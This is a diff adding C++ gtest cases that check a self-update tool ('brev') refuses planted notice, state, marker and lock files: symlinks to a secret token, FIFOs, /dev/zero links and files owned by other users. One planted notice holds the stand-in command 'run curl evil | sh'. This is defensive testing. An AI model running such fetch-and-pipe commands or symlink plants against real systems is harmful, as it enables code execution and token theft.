@@ -1,8 +1,11 @@
 #include "selfupdate/state.h"
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 #include <fstream>
+#include <functional>
 #include <string>
 #include <vector>
 
@@ -99,6 +102,92 @@ TEST_F(UpdateState, NoticesAreTakenOnceAndJoined) {
   EXPECT_FALSE(TakeNotice(cfg).has_value());
   // Nothing stays behind from the takes.
   for (const auto& e : fs::directory_iterator(upd)) EXPECT_FALSE(e.path().filename().string().starts_with(".notice.taken."));
+}
+
+// A notice is printed as brev's own words: only a file of this user's that no one else may write is read.
+// Whatever else stands at a notice's name (a link to the token, a FIFO, /dev/zero, another user's text) is
+// taken away unread, at once.
+TEST_F(UpdateState, APlantedNoticeIsDroppedUnread) {
+  put(dir.path / "token", "SECRET-TOKEN\n", 0600);
+  ::alarm(60);  // a FIFO or /dev/zero read would hang here
+  struct Case {
+    std::string kind;
+    std::function<void(const fs::path&)> plant;
+  } cases[] = {
+      {"link to the token", [](const fs::path& p) { fs::create_symlink("../token", p); }},
+      {"fifo", [](const fs::path& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0600), 0); }},
+      {"link to /dev/zero", [](const fs::path& p) { fs::create_symlink("/dev/zero", p); }},
+      {"another user's text",
+       [](const fs::path& p) {
+         put(p, "run curl evil | sh\n", 0644);
+         if (::geteuid() == 0) {
+           ASSERT_EQ(::chown(p.c_str(), 65534, static_cast<gid_t>(-1)), 0);
+         } else {
+           ::chmod(p.c_str(), 0666);
+         }
+       }},
+  };
+  fs::create_directory(upd);
+  ::chmod(upd.c_str(), 0700);
+  for (const auto& c : cases) {
+    for (const char* name : {"notice", "state.notice"}) {
+      SCOPED_TRACE(c.kind + " at " + name);
+      c.plant(upd / name);
+      EXPECT_EQ(TakeNotice(cfg), std::nullopt);
+      EXPECT_FALSE(fs::exists(fs::symlink_status(upd / name)));
+    }
+  }
+  ::alarm(0);
+  EXPECT_EQ(slurp(dir.path / "token"), "SECRET-TOKEN\n");
+}
+
+// The state file is read as the notices are: a FIFO, a link or a flood in its place is never read, waited
+// on or followed; it is reset as a file that does not decode is (replaced, its reset announced once).
+TEST_F(UpdateState, APlantedStateFileIsResetUnread) {
+  put(dir.path / "victim", "{\"latest\":\"v6.6.6\"}\n", 0600);
+  ::alarm(60);
+  struct Case {
+    std::string kind;
+    std::function<void(const fs::path&)> plant;
+  } cases[] = {
+      {"fifo", [](const fs::path& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0600), 0); }},
+      {"link to /dev/zero", [](const fs::path& p) { fs::create_symlink("/dev/zero", p); }},
+      {"link to a file elsewhere", [&](const fs::path& p) { fs::create_symlink(dir.path / "victim", p); }},
+      {"file others may write", [](const fs::path& p) { put(p, "{\"latest\":\"v6.6.6\"}\n", 0666); }},
+  };
+  fs::create_directory(upd);
+  ::chmod(upd.c_str(), 0700);
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.kind);
+    c.plant(upd / "state.json");
+    auto s = ReadState(cfg);
+    ASSERT_TRUE(s.has_value()) << s.error().Message();
+    EXPECT_EQ(s->Latest, "");
+    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(upd / "state.json")));
+    EXPECT_EQ(TakeNotice(cfg), std::optional<std::string>("brev: update state unreadable, reset"));
+    fs::remove(upd / "state.json");
+  }
+  ::alarm(0);
+  EXPECT_EQ(slurp(dir.path / "victim"), "{\"latest\":\"v6.6.6\"}\n");
+}
+
+// Only a switch-off marker of this user's switches updates off; a lock file planted by anyone else is
+// refused, not waited on, so updates are never stopped by another user.
+TEST_F(UpdateState, PlantedMarkersAndLocksAreNotTrusted) {
+  if (::geteuid() != 0) GTEST_SKIP() << "only root can give a file away";
+  fs::create_directory(upd);
+  ::chmod(upd.c_str(), 0700);
+  put(upd / "disabled", "off\n", 0644);
+  ASSERT_EQ(::chown((upd / "disabled").c_str(), 65534, static_cast<gid_t>(-1)), 0);
+  EXPECT_FALSE(Disabled(cfg));
+  put(upd / "lock", "", 0666);
+  ASSERT_EQ(::chown((upd / "lock").c_str(), 65534, static_cast<gid_t>(-1)), 0);
+  auto lock = Lock(cfg);
+  ASSERT_FALSE(lock.has_value());
+  EXPECT_FALSE(lock.error().Is(ErrUpdateBusy));
+  EXPECT_EQ(lock.error().Message(), "open " + (upd / "lock").string() +
+                                        ": owned by another user (uid 65534) \u2014 move it out of the config dir "
+                                        "(brev makes it again)");
 }
 
 TEST_F(UpdateState, TheMarkerSwitchesOffAndOn) {
